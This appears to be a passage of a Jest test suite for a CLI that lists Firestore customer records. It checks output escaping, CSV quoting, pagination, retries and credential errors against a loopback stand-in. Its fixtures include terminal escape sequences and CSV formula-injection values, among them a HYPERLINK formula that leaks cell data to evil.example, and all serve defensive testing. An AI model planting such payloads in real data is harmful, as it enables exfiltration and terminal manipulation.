// `npm run clientes` as an operator runs it: against the local server, its file, and a stand-in
// on the loopback that answers as Cloud Firestore and Google's token endpoint do, with a
// throw-away service-account key. No request leaves the machine.
import { spawn, spawnSync } from 'node:child_process';
import fs from 'node:fs';
import net from 'node:net';
import path from 'node:path';
import {
  HEAP_BYTES_PER_DOCUMENT,
  measureListingHeap,
  typicalDoc,
} from '../test-support/clientes_heap';
import { nth } from '../test-support/elements';
import { csvCell, visible } from './clientes_print';
import {
  type CloudDoc,
  makeServiceAccount,
  type SeenRequest,
  type StandIn,
  startCloudStandIn,
  writeKeyFile,
} from '../test-support/cloud_stand_in';
import { ownerTokenFile } from '../firestore-server/owner';
import { type FirestoreServer, startFirestoreServer } from '../firestore-server/server';
import {
  CLIENTE,
  clienteWrite,
  commit,
  owner,
  PROJECT,
  removeTempDirs,
  restFields,
  startTestServer,
  tempDir,
  runCollected,
} from '../test-support/firestore_server';

/**
 * Working directory for the child in throughHead, because the command is named there by a relative
 * path, clientes/clientes.ts.
 */
const ROOT = path.join(__dirname, '..');
/**
 * An absolute path, so that --require finds the guard whatever directory the child starts in. It
 * is preloaded ahead of the command, and run() then searches stderr for the guard's message.
 */
const GUARD = path.join(__dirname, '..', 'test-support', 'loopback_only.cjs');
/**
 * The tests search the whole of stdout for this text, so it must be something that no id, time,
 * count or other field could contain by chance.
 */
const PIN = 'Q7#z';
// What anonymous clients may have written: terminal escapes, a right-to-left override, formulas.
const HOSTILE = {
  ...CLIENTE,
  numeroIndicador: '\u001b]0;owned\u0007\u001b[2J',
  numero: '+5511987654321',
  nome: 'Ana\u202eoãJ',
  email: '=HYPERLINK("https://evil.example/?"&A1,"ver")',
  // A mark that would join what comes before the cell, a line separator, a blank letter.
  pais: '\u0301Brasil\u2028\u3164',
  // A formula behind a blank.
  moeda: ' =SUM(A1:A9)',
  pin: PIN,
};
// Raw control and format characters, line and paragraph separators, blank-looking letters, a
// combining mark at a cell's start; the line ends of the output itself aside.
const RAW_UNSAFE =
  /[\u0000-\u0009\u000b-\u000c\u000e-\u001f\u007f-\u009f\u115f\u1160\u2800\u3164\uffa0]|\p{Cf}|\p{Zl}|\p{Zp}|(^|[ ,"|])\p{M}/mu;

// Most of these tests start a Node process that loads TypeScript through tsx, and several wait out
// retries or timeouts, which Jest's default of five seconds would not allow. The hook and the test
// that need more pass their own limit.
jest.setTimeout(60_000);
// Registered at the top level, so Jest runs it after the afterAll hooks inside the describe
// blocks. The servers are therefore closed before the folders holding their files and sockets are
// removed.
afterAll(removeTempDirs);

interface Run {
  code: number | null;
  stdout: string;
  stderr: string;
}

// Nothing of this machine's own Google, Firebase or Firestore settings reaches the command.
type Env = Record<string, string | undefined>;
/**
 * Filtered by prefix rather than built from nothing, so PATH and the like still reach the child
 * and node, npm and bash can be found. A test that needs one of the removed settings adds its own
 * on top.
 */
const CLEAN_ENV: Env = Object.fromEntries(
  Object.entries(process.env).filter(
    ([k]) => !/^(GOOGLE_|FIREBASE_|FIRESTORE_|CLOUDSDK_|GCE_METADATA|METADATA_SERVER)/.test(k),
  ),
);

/**
 * Runs the command in a process of its own and hands back its exit code and both outputs. The env
 * argument is spread last, so it wins over CLEAN_ENV. The guard check sits here so that runs
 * through runSeen get it too; throughHead starts its child another way and does not pass through
 * it.
 */
async function run(args: string[], env: Env): Promise<Run> {
  const { code, stdout, stderr } = await runCollected(
    process.execPath,
    ['--require', GUARD, '--import', 'tsx', 'clientes/clientes.ts', ...args],
    { ...CLEAN_ENV, ...env },
  );
  // Whatever else the test checks: nothing tried to leave the loopback.
  expect(stderr).not.toContain('loopback-only guard');
  return { code, stdout, stderr };
}

// A loopback port where nothing listens.
async function closedPort(): Promise<number> {
  // Listening on port 0 lets the system choose a free port. The number has to be read before the
  // close, since address() gives null once the server no longer listens.
  const server = net.createServer();
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as net.AddressInfo;
  await new Promise((resolve) => server.close(resolve));
  return port;
}

/**
 * The trimEnd drops the final line end, without which pop() would return the empty piece after it.
 * Retry and progress notes come before the closing message, which is why tests look at the last
 * line alone.
 */
const lastLine = (text: string) => text.trimEnd().split('\n').pop()!;
/**
 * Cuts the two lines above the rows and the last two pieces of the split. A listing of seven
 * documents splits into 11 pieces and leaves 7 ids; an empty one splits into 4 and leaves an empty
 * list. The first column is trimmed of the table's padding so that ids of any length compare
 * equal.
 */
const tableIds = (out: string) =>
  out
    .split('\n')
    .slice(2, -2)
    .map((line) => nth(line.split(' | '), 0).trim());

describe('texts as they are printed', () => {
  test.each([
    ['an escape sequence that sets the title', '\u001b]0;t\u0007Ana', '\\u001b]0;t\\u0007Ana'],
    ['a C1 control (CSI)', 'a\u009b2Jb', 'a\\u009b2Jb'],
    ['DEL', 'a\u007f', 'a\\u007f'],
    ['a right-to-left override', 'Ana\u202egpj.exe', 'Ana\\u202egpj.exe'],
    ['zero-width and byte-order marks', '\u200bA\ufeff', '\\u200bA\\ufeff'],
    ['a tag character beyond the BMP', 'A\u{e0041}', 'A\\u{e0041}'],
    ['line breaks and tabs, by name', 'a\nb\r\tc', 'a\\nb\\r\\tc'],
    ['accents, an emoji and a plus as they are', 'João Ñandú 😀 +55', 'João Ñandú 😀 +55'],
    ['the line and paragraph separators', 'a\u2028b\u2029c', 'a\\u2028b\\u2029c'],
    [
      'letters that draw as blanks',
      '\u3164|\u115f|\u1160|\uffa0|\u2800',
      '\\u3164|\\u115f|\\u1160|\\uffa0|\\u2800',
    ],
    ['combining marks at the start', '\u0301\u0308Ana', '\\u0301\\u0308Ana'],
    ['a combining mark on its letter, as it is', 'Jose\u0301 n\u0303', 'Jose\u0301 n\u0303'],
    [
      'Hangul, a Braille dot and blanks between words, as they are',
      '한글 \u2801 a\u00a0b\u3000c',
      '한글 \u2801 a\u00a0b\u3000c',
    ],
  ])('%s', (_, text, shown) => {
    // Byte for byte: the escapes are ASCII, everything else is the text's own UTF-8.
    expect(Buffer.from(visible(text))).toEqual(Buffer.from(shown));
  });

  // The apostrophe is expected when the first character that is not a blank is =, +, - or @, or
  // the full-width form of one. So " =1+1" gets it and "  a=1" does not, its first such character
  // being a letter. Blanks are judged before escaping: a tab ahead of = is printed as a backslash
  // and a t, yet the cell still gets its apostrophe. Quotes inside a cell are doubled, and even an
  // empty cell is quoted.
  test.each([
    ['=HYPERLINK("https://x.example","y")', `"'=HYPERLINK(""https://x.example"",""y"")"`],
    ['+5511987654321', `"'+5511987654321"`],
    ['-2+3', `"'-2+3"`],
    ['@SUM(A1:A2)', `"'@SUM(A1:A2)"`],
    ['\t=1', `"'\\t=1"`],
    ['\r=1', `"'\\r=1"`],
    ['a=b;=c', '"a=b;=c"'],
    ['Silva, "Zé"', '"Silva, ""Zé"""'],
    ['', '""'],
    [' =1+1', `"' =1+1"`],
    ['\u00a0\u3000@SUM(A1)', `"'\u00a0\u3000@SUM(A1)"`],
    ['\n-1', `"'\\n-1"`],
    ['\u2028=1', `"'\\u2028=1"`],
    ['＝1+1', `"'＝1+1"`],
    ['＋5511987654321', `"'＋5511987654321"`],
    ['－1', `"'－1"`],
    ['＠SUM(A1)', `"'＠SUM(A1)"`],
    ['  a=1', '"  a=1"'],
    ['a＋1', '"a＋1"'],
    ['\u0301=1', '"\\u0301=1"'],
    ['   ', '"   "'],
  ])('the CSV cell of %j', (text, cell) => {
    expect(Buffer.from(csvCell(text))).toEqual(Buffer.from(cell));
  });
});

describe('from the local server and its file', () => {
  let server: FirestoreServer;
  // Set while the describe body runs, not in beforeAll, because the test.each table below puts the
  // path into its rows, and that table is built before any hook has run.
  const dataFile = path.join(tempDir(), 'data.sqlite');
  // Four digits, as the rules require of what the app writes.
  const APP_PIN = '7319';

  beforeAll(async () => {
    server = await startTestServer(dataFile);
    // Through the owner path: the rules for the app's writes play no part in what is shown.
    const writes = [clienteWrite('hostil', restFields(HOSTILE))];
    // The status is checked in the hook so that a refused write is reported as such, rather than
    // showing up later as a document absent from the listing.
    expect((await commit(server, writes, owner(server))).status).toBe(200);
    // And one as the app writes it, through the rules.
    const app = [clienteWrite('clienteUm', restFields({ ...CLIENTE, pin: APP_PIN }))];
    expect((await commit(server, app)).status).toBe(200);
  });
  // The optional call matters when beforeAll fails before the server is assigned: Jest still runs
  // this hook, and a second error here would distract from the first.
  afterAll(() => server?.close());

  // A function, because the port is known only once beforeAll has started the server.
  const env = () => ({
    FIRESTORE_HOST: '127.0.0.1',
    FIRESTORE_PORT: String(server.port),
    FIRESTORE_DATA: dataFile,
  });

  // The two flags after the arguments say whether CSV quoting is expected and whether PINs should
  // appear. The server keeps running through the --data cases, so those read the file while the
  // server still has it in use.
  test.each([
    ['the server, a table', [], false, false],
    ['the server, CSV', ['--csv'], true, false],
    ['the file, a table', ['--data', dataFile], false, false],
    ['the file, CSV', ['--data', dataFile, '--csv'], true, false],
    ['the file, CSV with the PIN', ['--data', dataFile, '--csv', '--show-pin'], true, true],
  ])('%s: nothing raw, no formula', async (_, args, csv, showsPin) => {
    const { code, stdout } = await run(args as string[], env());
    expect(code).toBe(0);
    for (const id of ['hostil', 'clienteUm']) expect(stdout).toContain(id);
    // This address can come only from clienteUm, as the hostile document replaces its own. It
    // shows that ordinary text passes through unchanged beside the escaped text.
    expect(stdout).toContain(CLIENTE.email);
    expect(stdout).not.toMatch(RAW_UNSAFE);
    // The doubled backslash in the source means that the output must hold the six characters of
    // the written escape, not the mark itself.
    expect(stdout).toContain('Ana\\u202eoãJ');
    expect(stdout).toContain('\\u001b]0;owned\\u0007\\u001b[2J');
    // The apostrophe is looked for in CSV alone, the form that a spreadsheet would open and
    // evaluate. The table has no such cells to check.
    if (csv) {
      expect(stdout).toContain(`"'=HYPERLINK(""https://evil.example/?""&A1,""ver"")"`);
      expect(stdout).toContain(`"'+5511987654321"`);
    }
    // Works in both directions: without --show-pin neither PIN may occur anywhere in the output,
    // and with it both must. Comparing the result of includes with the flag covers the two cases
    // in one line.
    for (const pin of [PIN, APP_PIN]) expect(stdout.includes(pin)).toBe(showsPin);
  });
});

// Some containers have no IPv6 loopback.
const HAS_IPV6 =
  spawnSync(process.execPath, [
    '-e',
    "require('node:net').createServer().listen(0, '::1', function () { this.close(); })",
  ]).status === 0;

// The choice between running and skipping is made while Jest collects the tests, which is why the
// probe above is a synchronous spawn. Where ::1 cannot be bound, the listen error goes unhandled
// in the probe, its exit status is not 0 and the test is skipped.
(HAS_IPV6 ? test : test.skip)(
  'a server on an IPv6 address writes it in brackets; the command reads it through its socket',
  async () => {
    const dataFile = path.join(tempDir(), 'data.sqlite');
    // Port 0 asks for any free port; the one obtained is read back from v6.port for both the URL
    // check and the command's environment.
    const v6 = await startFirestoreServer({
      host: '::1',
      port: 0,
      dataFile,
      projectId: PROJECT,
      quiet: true,
    });
    // This server belongs to the one test and no hook closes it, so the finally must, even after a
    // failed expectation, or it would stay open for the rest of the run.
    try {
      expect(v6.url).toBe(`http://[::1]:${v6.port}`);
      expect((await commit(v6, [clienteWrite('clienteV6')])).status).toBe(200);
      const env = {
        FIRESTORE_HOST: '::1',
        FIRESTORE_PORT: String(v6.port),
        FIRESTORE_DATA: dataFile,
      };
      const { code, stdout } = await run([], env);
      expect(code).toBe(0);
      expect(stdout).toContain('clienteV6');
    } finally {
      await v6.close();
    }
  },
);

// Served in id order; the listing must come out in createTime order, ties by id.
const DOC_TIMES: [id: string, createTime: string][] = [
  ['alpha', '2026-03-02T00:00:00Z'],
  ['bravo', '2026-03-01T00:00:00.000001Z'],
  ['charlie', '2026-03-01T00:00:00Z'],
  ['delta', '2026-03-03T00:00:00.5Z'],
  ['echo', '2026-03-02T00:00:00.000Z'],
  ['foxtrot', '2026-03-01T12:00:00.123456789Z'],
  ['golf', '2026-03-02T23:59:59.999999Z'],
];
/**
 * Each of the seven carries PIN, foxtrot through HOSTILE and the others directly, so one search of
 * the output for it covers every row.
 */
const DOCS: CloudDoc[] = DOC_TIMES.map(([id, createTime]) => ({
  id,
  createTime,
  fields: restFields(id === 'foxtrot' ? HOSTILE : { ...CLIENTE, nome: id, pin: PIN }),
}));
/**
 * Sorting the times as text would not give this order. Bravo is one microsecond later than
 * charlie, but "." sorts before "Z", so its longer fraction would put it first. Alpha and echo are
 * the same instant written with and without a fraction, so there the id decides.
 */
const IN_TIME_ORDER = ['charlie', 'bravo', 'foxtrot', 'alpha', 'echo', 'golf', 'delta'];

describe('from Cloud Firestore', () => {
  const dir = tempDir();
  const account = makeServiceAccount();
  let standIn: StandIn;
  let cloudEnv: Record<string, string>;
  // A local server's owner token, which must never reach the cloud.
  const localData = path.join(dir, 'local.sqlite');
  const localToken = 'local-owner-token-never-for-the-cloud';

  beforeAll(async () => {
    // Put where a local run looks for it, next to the data file that FIRESTORE_DATA names, so the
    // token is within the command's reach during the cloud runs as well.
    fs.writeFileSync(ownerTokenFile(localData), localToken, { mode: 0o600 });
    // Seven documents at three to a page make pages of 3, 3 and 1. The tests below depend on that
    // for their page numbers, request counts and "documents read" notes, so a change to DOCS or
    // maxPageSize must be carried through them. The local token is listed as acceptable so that
    // its use would not have to be noticed through a refusal: bearerOfIssued compares the header
    // itself.
    standIn = await startCloudStandIn({
      account,
      maxPageSize: 3,
      acceptTokens: [localToken],
      projects: {
        'trelvo-prod': { documents: DOCS },
        'trelvo-denied': { refuse: 'permission' },
        'trelvo-gone': { refuse: 'no-such-project' },
        'trelvo-revoked': { refuse: 'token' },
      },
    });
    const key = writeKeyFile(path.join(dir, 'key.json'), account, standIn.tokenUrl);
    // HOME and CLOUDSDK_CONFIG both point to the temporary folder, so a gcloud login belonging to
    // whoever runs the tests is not picked up as credentials. Tests replace single entries by
    // passing their own env to runSeen.
    cloudEnv = {
      GOOGLE_APPLICATION_CREDENTIALS: key,
      CLOUDSDK_API_ENDPOINT_OVERRIDES_FIRESTORE: `${standIn.url}/`,
      // The metadata server's probe, made when no other credentials are found, stays here too.
      GCE_METADATA_HOST: new URL(standIn.url).host,
      HOME: dir,
      CLOUDSDK_CONFIG: dir,
      FIRESTORE_DATA: localData,
    };
  });
  afterAll(() => standIn?.close());
  // A test that stops early can leave queued faults unused, and the next test's requests would
  // otherwise meet them.
  afterEach(() => standIn?.resetFaults());

  // The command's run and the requests the stand-in saw meanwhile.
  async function runSeen(args: string[], env: Env = {}) {
    const before = standIn.requests.length;
    const started = Date.now();
    const result = await run(args, { ...cloudEnv, ...env });
    const seconds = (Date.now() - started) / 1000;
    const seen = standIn.requests.slice(before);
    // Neither the key nor a token is ever shown, whatever happened.
    for (const secret of [account.privateKey.split('\n')[1], localToken, ...standIn.issued]) {
      // For the key, the second line of its PEM text is searched for, the first being just the
      // header. One line is enough, and it is still found if the key is printed with its line ends
      // escaped, where a search for the whole key would find nothing.
      expect(result.stdout + result.stderr).not.toContain(secret);
    }
    // Only the command's own lines: no library warning, hint or stack trace.
    if (result.code !== 2) {
      // Runs that end with 2 were refused for their arguments and may print further lines after
      // the first, so they are exempt here and their tests look at the first line alone. The slice
      // drops the empty piece after the last line end.
      for (const line of result.stderr.split('\n').slice(0, -1))
        expect(line).toMatch(/^clientes: /);
    }
    // This applies to refused arguments too. The patterns are narrow enough to let the endpoint's
    // own wording through: in "500 Internal Server Error: internal_failure" the word Error stands
    // alone, and neither opens the line nor follows a colon, so nothing matches.
    expect(result.stderr).not.toMatch(
      /\b[A-Z]\w*Error: |(^|: )Error: |^\s+at \S|is not a function|\(node:\d+\)/m,
    );
    // Tokens and lists hold one entry for each request, not for each page or success, so their
    // lengths count the tries.
    return {
      ...result,
      seconds,
      seen,
      tokens: seen.filter((r) => r.path === '/token'),
      lists: seen.filter((r) => r.path.includes('/documents/')),
    };
  }
  // A request without an Authorization header compares as an empty string, which equals none of
  // the "Bearer ..." candidates and so fails. The issued tokens are read at the time of the call,
  // so those given out during the run are included.
  const bearerOfIssued = (r: SeenRequest) =>
    standIn.issued.map((t) => `Bearer ${t}`).includes(r.authorization ?? '');

  test('every page, oldest first, with the token of the key file, PIN masked', async () => {
    const { code, stdout, stderr, seen, lists } = await runSeen(['--project', 'trelvo-prod']);
    expect(code).toBe(0);
    expect(tableIds(stdout)).toEqual(IN_TIME_ORDER);
    expect(lastLine(stdout)).toBe('7 documents in Clientes');
    expect(stdout).not.toContain(PIN);
    expect(stdout).not.toMatch(RAW_UNSAFE);
    expect(stdout).toContain('Ana\\u202eoãJ');
    // One token has to serve all three pages; asking again for each page would make three requests
    // here.
    expect(seen.filter((r) => r.path === '/token')).toHaveLength(1);
    // The first request carries no pageToken, hence null. The later values equal the number of
    // documents already served, 3 and then 6.
    expect(lists.map((r) => new URL(r.path, standIn.url).searchParams.get('pageToken'))).toEqual([
      null,
      '3',
      '6',
    ]);
    expect(lists.every(bearerOfIssued)).toBe(true);
    expect(stderr).toMatch(/3 documents read\n.*6 documents read\n.*7 documents read\n/);
  });

  test('CSV, from FIREBASE_PROJECT_ID, with the PIN: formulas neutralised', async () => {
    const { code, stdout } = await runSeen(['--csv', '--show-pin'], {
      FIREBASE_PROJECT_ID: 'trelvo-prod',
    });
    expect(code).toBe(0);
    const lines = stdout.split('\r\n');
    // The header is the first piece and the empty string after the final line end the last, so
    // both are cut. Splitting at commas is enough for the id, which comes first and contains none;
    // its quotes stay on.
    expect(lines.slice(1, -1).map((l) => l.split(',')[0])).toEqual(
      IN_TIME_ORDER.map((id) => `"${id}"`),
    );
    expect(stdout).not.toMatch(RAW_UNSAFE);
    // Index 3 is foxtrot: the header is 0, and foxtrot is third in time order. Its time keeps all
    // nine fractional digits, and the blank before =SUM stays behind the added apostrophe.
    expect(lines[3]).toBe(
      [
        'foxtrot',
        '2026-03-01T12:00:00.123456789Z',
        '\\u001b]0;owned\\u0007\\u001b[2J',
        "'+5511987654321",
        'Ana\\u202eoãJ',
        `'=HYPERLINK(""https://evil.example/?""&A1,""ver"")`,
        '\\u0301Brasil\\u2028\\u3164',
        "' =SUM(A1:A9)",
        PIN,
      ]
        .map((cell) => `"${cell}"`)
        .join(','),
    );
  });

  // The bound is exclusive: alpha and echo were created at exactly the first instant and are left
  // out. The second row is that same instant written with an offset. The third lies 500
  // nanoseconds after charlie and 500 before bravo, so it separates them only if times are
  // compared more finely than in milliseconds.
  test.each([
    ['2026-03-02T00:00:00Z', ['golf', 'delta']],
    ['2026-03-02T01:00:00+01:00', ['golf', 'delta']],
    ['2026-03-01T00:00:00.0000005Z', ['bravo', 'foxtrot', 'alpha', 'echo', 'golf', 'delta']],
    ['2026-03-04T00:00:00Z', []],
  ])('--since %s keeps what was created after it', async (since, ids) => {
    const { code, stdout, stderr } = await runSeen(['--project', 'trelvo-prod', '--since', since]);
    expect(code).toBe(0);
    expect(tableIds(stdout)).toEqual(ids);
    expect(lastLine(stdout)).toBe(
      `${ids.length} document${ids.length === 1 ? '' : 's'} in Clientes created after ${since}`,
    );
    // All seven are read whatever the instant is, and the selection comes afterwards, so the two
    // numbers in this note differ.
    expect(stderr).toContain(`7 documents read, ${ids.length} created after ${since}`);
  });

  test.each(['2026-02-30T00:00:00Z', 'yesterday', '2026-03-01 00:00:00Z', ''])(
    '--since %j is refused before anything is asked',
    async (since) => {
      const { code, stdout, stderr, seen } = await runSeen([
        '--project',
        'trelvo-prod',
        '--since',
        since,
      ]);
      // Status 2 means that the arguments were refused, and 1 that the reading failed. Both leave
      // stdout empty.
      expect(code).toBe(2);
      expect(stdout).toBe('');
      expect(stderr.split('\n')[0]).toBe(
        `clientes: --since needs an RFC 3339 instant such as 2026-01-31T00:00:00Z, got "${since}"`,
      );
      // The list covers token requests as well as pages, so an empty one means that the arguments
      // were checked before any contact was made.
      expect(seen).toEqual([]);
    },
  );

  test('no credentials: what to run, after a look for a metadata server on the loopback', async () => {
    // runSeen spreads this over cloudEnv, so the undefined replaces the key path set there.
    const { code, stdout, stderr, seen } = await runSeen(['--project', 'trelvo-prod'], {
      GOOGLE_APPLICATION_CREDENTIALS: undefined,
    });
    expect(code).toBe(1);
    expect(stdout).toBe('');
    // The whole of stderr: no warning of the library's search goes with it.
    expect(stderr).toBe(
      'clientes: no Google Cloud credentials found. Run `gcloud auth application-default login`, ' +
        'or set GOOGLE_APPLICATION_CREDENTIALS to the path of a service-account key file.\n',
    );
    // The search for credentials asked the stand-in, not a metadata server out there.
    expect(seen.map((r) => r.path)).toEqual(['/computeMetadata/v1/instance']);
  });

  test('no credentials, and a metadata address that cuts the line: still one line', async () => {
    // What the library warns about: an answer it did not expect from its probe.
    const cutter = net.createServer((socket) => socket.destroy());
    // Each connection is accepted and destroyed at once, so the probe finds something listening
    // but gets no reply, unlike with a port that refuses it.
    await new Promise<void>((resolve) => cutter.listen(0, '127.0.0.1', resolve));
    try {
      const { code, stdout, stderr } = await runSeen(['--project', 'trelvo-prod'], {
        GOOGLE_APPLICATION_CREDENTIALS: undefined,
        GCE_METADATA_HOST: `127.0.0.1:${(cutter.address() as net.AddressInfo).port}`,
      });
      expect(code).toBe(1);
      expect(stdout).toBe('');
      expect(stderr).toBe(
        'clientes: no Google Cloud credentials found. Run `gcloud auth application-default ' +
          'login`, or set GOOGLE_APPLICATION_CREDENTIALS to the path of a service-account key file.\n',
      );
    } finally {
      await new Promise((resolve) => cutter.close(resolve));
    }
  });

  test.each<[string, string[], () => Env | Promise<Env>, string | RegExp]>([
    [
      'a key file that is not there',
      ['--project', 'trelvo-prod'],
      () => ({ GOOGLE_APPLICATION_CREDENTIALS: '/nonexistent/key.json' }),
      'clientes: cannot read the key file /nonexistent/key.json named by ' +
        'GOOGLE_APPLICATION_CREDENTIALS (ENOENT).',
    ],
    [
      'a key Google does not take',
      ['--project', 'trelvo-prod'],
      // The account's e-mail with a key pair that Google does not hold.
      () => ({
        GOOGLE_APPLICATION_CREDENTIALS: writeKeyFile(
          path.join(dir, 'other-key.json'),
          { ...makeServiceAccount(), email: account.email },
          standIn.tokenUrl,
        ),
      }),
      /^clientes: Google refused the credentials \(invalid_grant: Invalid JWT Signature\.\)\. Run `gcloud auth application-default login` again, or make a new key for the service account\.$/,
    ],
    [
      'a token refused',
      ['--project', 'trelvo-revoked'],
      () => ({}),
      /^clientes: the credentials were refused \(Cloud Firestore at \S+ answered 401 UNAUTHENTICATED: Request had invalid authentication credentials\..*\)\. Run `gcloud auth application-default login` again, or check GOOGLE_APPLICATION_CREDENTIALS\.$/,
    ],
    [
      'permission denied',
      ['--project', 'trelvo-denied'],
      () => ({}),
      /^clientes: permission denied: clientes-reader@trelvo-prod\.iam\.gserviceaccount\.com may not read Cloud Firestore in project trelvo-denied\. Grant it the Cloud Datastore Viewer role \(roles\/datastore\.viewer\)\. \(Cloud Firestore at \S+ answered 403 PERMISSION_DENIED: Missing or insufficient permissions\.\)$/,
    ],
    [
      'a project Google does not know',
      ['--project', 'trelvo-gone'],
      () => ({}),
      /^clientes: project trelvo-gone does not exist or has no Cloud Firestore database \(.* answered 403 PERMISSION_DENIED: Permission denied on resource project trelvo-gone\)\.$/,
    ],
    [
      'a project without a database',
      ['--project', 'trelvo-none'],
      () => ({}),
      /^clientes: project trelvo-none does not exist or has no Cloud Firestore database \(.* answered 404 NOT_FOUND: The database \(default\) does not exist for project trelvo-none .*\)\.$/,
    ],
    [
      'the network unreachable',
      ['--project', 'trelvo-prod'],
      async () => ({
        CLOUDSDK_API_ENDPOINT_OVERRIDES_FIRESTORE: `http://127.0.0.1:${await closedPort()}/`,
      }),
      /^clientes: cannot read from Cloud Firestore at http:\/\/127\.0\.0\.1:\d+: page 1 failed 5 times \(ECONNREFUSED\); 0 documents had been read\. Nothing was printed\. Check the network and try again\.$/,
    ],
  ])('%s: one line that says what to do', async (_, args, env, message) => {
    const { code, stdout, stderr, lists } = await runSeen(args, await env());
    expect(code).toBe(1);
    expect(stdout).toBe('');
    // The last line is compared because retries leave notes before it: the unreachable network,
    // for instance, is announced as tried again before the fifth failure ends the run.
    if (typeof message === 'string') expect(lastLine(stderr)).toBe(message);
    else expect(lastLine(stderr)).toMatch(message);
    // This holds trivially for an empty list, so the cases that fail before any page is requested
    // pass it too.
    expect(lists.every(bearerOfIssued)).toBe(true);
  });

  test('a page that fails is tried again, and the listing is whole', async () => {
    // Page 2 is cut off once, answered 503 once and then served. With pages 1 and 3 taking one
    // request each, that makes the 1 + 3 + 1 = 5 requests checked below.
    standIn.failPage(2, ['drop', 503]);
    const { code, stdout, stderr, lists } = await runSeen(['--project', 'trelvo-prod']);
    expect(code).toBe(0);
    expect(tableIds(stdout)).toEqual(IN_TIME_ORDER);
    expect(lists).toHaveLength(5);
    expect(stderr).toMatch(/page 2 failed \(\w+\), trying again in [\d.]+ s \(try 2 of 5\)/);
    expect(stderr).toMatch(
      /page 2 failed \(503 UNAVAILABLE: .*\), trying again in 0\.0 s \(try 3 of 5\)/,
    );
  });

  test('a page that keeps failing: how far it got, and no partial listing', async () => {
    // Five failures use up the five tries allowed for a page. Pages 1 and 2 had brought 3
    // documents each, which is the 6 in the message.
    standIn.failPage(3, [503, 503, 503, 503, 503]);
    const { code, stdout, stderr, lists } = await runSeen(['--project', 'trelvo-prod', '--csv']);
    expect(code).toBe(1);
    // Not even the CSV header may appear: output that has begun could be taken for a complete
    // listing by whatever reads it.
    expect(stdout).toBe('');
    expect(lists).toHaveLength(2 + 5);
    expect(lastLine(stderr)).toMatch(
      /^clientes: cannot read from Cloud Firestore at \S+: page 3 failed 5 times \(503 UNAVAILABLE: The service is currently unavailable\.\); 6 documents had been read\. Nothing was printed\./,
    );
  });

  test('a token endpoint that stops answering: each try ends at --token-timeout', async () => {
    // Two tries hang for a second each and the third is answered, which gives the three token
    // requests below.
    standIn.failToken(['hang', 'hang']);
    const { code, stdout, stderr, tokens } = await runSeen([
      '--project',
      'trelvo-prod',
      '--token-timeout',
      '1',
    ]);
    expect(code).toBe(0);
    expect(tableIds(stdout)).toEqual(IN_TIME_ORDER);
    expect(tokens).toHaveLength(3);
    expect(stderr).toMatch(
      /the access token from http:\/\/127\.0\.0\.1:\d+\/token failed \(no answer within 1 s\), trying again in [\d.]+ s \(try 3 of 5\)/,
    );
  });

  test("the token endpoint's 5xx, 429 and a cut connection are retried, each try once", async () => {
    standIn.failToken(['drop', 500, 503, 429]);
    const { code, stdout, stderr, tokens } = await runSeen(['--project', 'trelvo-prod', '--csv']);
    expect(code).toBe(0);
    // One header, seven rows and the empty piece after the final line end make nine.
    expect(stdout.split('\r\n')).toHaveLength(1 + DOCS.length + 1);
    // Four failures and the answer: the auth library adds no tries of its own.
    expect(tokens).toHaveLength(5);
    // The number beside each reason is the try announced after it. The cut connection comes first
    // in the queue and is followed by try 2, so the 500 announces try 3.
    for (const [reason, next] of [
      ['500 Internal Server Error: internal_failure: Backend Error', 3],
      ['503 Service Unavailable', 4],
      ['429 Too Many Requests: rate_limit_exceeded', 5],
    ]) {
      // First the reason as plain text, then with its try number as a pattern. The reasons go into
      // the pattern unescaped, so a new one containing a dot or bracket would need escaping first.
      expect(stderr).toContain(`/token failed (${reason}), trying again in`);
      expect(stderr).toMatch(
        new RegExp(`\\(${reason}\\), trying again in [\\d.]+ s \\(try ${next} of 5\\)`),
      );
    }
    // As the endpoint asked.
    expect(stderr).toContain('(429 Too Many Requests: rate_limit_exceeded), trying again in 1.0 s');
  });

  test.each<[string, ('hang' | 500 | 503)[], string[], string]>([
    ['never answers', Array(5).fill('hang'), ['--token-timeout', '0.3'], 'no answer within 0.3 s'],
    [
      'answers a JSON 500',
      Array(5).fill(500),
      [],
      '500 Internal Server Error: internal_failure: Backend Error',
    ],
    ["answers a proxy's HTML 503", Array(5).fill(503), [], '503 Service Unavailable'],
  ])('a token endpoint that %s five times: one line, in words', async (_, faults, args, why) => {
    standIn.failToken(faults);
    const run = await runSeen(['--project', 'trelvo-prod', ...args]);
    expect(run.code).toBe(1);
    expect(run.stdout).toBe('');
    expect(run.tokens).toHaveLength(5);
    // Without a token no page is requested, so the run gives up before the listing starts and the
    // message counts 0 documents.
    expect(run.lists).toHaveLength(0);
    expect(lastLine(run.stderr)).toMatch(
      new RegExp(
        '^clientes: cannot read from Cloud Firestore at http://127\\.0\\.0\\.1:\\d+: the access ' +
          `token from http://127\\.0\\.0\\.1:\\d+/token failed 5 times \\(${why.replace(/\./g, '\\.')}\\); ` +
          '0 documents had been read\\. Nothing was printed\\. Check the network and try again\\.$',
      ),
    );
  });

  test('a page that never answers: each try ends at --request-timeout', async () => {
    standIn.failPage(2, ['hang']);
    // The option is given in its --name=value form here, while the other timeout tests pass the
    // value as a separate argument, so both forms stay covered.
    const { code, stdout, stderr, lists } = await runSeen([
      '--project',
      'trelvo-prod',
      '--request-timeout=1',
    ]);
    expect(code).toBe(0);
    expect(tableIds(stdout)).toEqual(IN_TIME_ORDER);
    // Three pages and the one try that hung.
    expect(lists).toHaveLength(4);
    expect(stderr).toMatch(
      /clientes: page 2 failed \(no answer within 1 s\), trying again in [\d.]+ s \(try 2 of 5\)\n/,
    );
  });

  // A server on the local owner socket that takes a request and never answers.
  let hanging: net.Server | undefined;
  // Accepted sockets are kept so that closeHanging can end them; the server never answers or
  // closes one itself.
  const held: net.Socket[] = [];
  async function hangOnOwnerSocket() {
    const server = net.createServer((socket) => held.push(socket));
    hanging = server;
    await new Promise<void>((ok) => server.listen(`${localData}.owner-socket`, ok));
  }
  // The sockets are destroyed first, since close() calls back only once every connection has
  // ended. Closing also removes the socket file, which a later test needs to be absent. In the
  // cases that never opened this server there is nothing held and nothing to close, so calling it
  // is harmless.
  async function closeHanging() {
    for (const socket of held.splice(0)) socket.destroy();
    const server = hanging;
    hanging = undefined;
    if (server) await new Promise<void>((ok) => server.close(() => ok()));
  }

  test.each<[string, () => unknown, () => Env, RegExp]>([
    [
      'the token endpoint',
      () => standIn.failToken(['hang']),
      () => ({}),
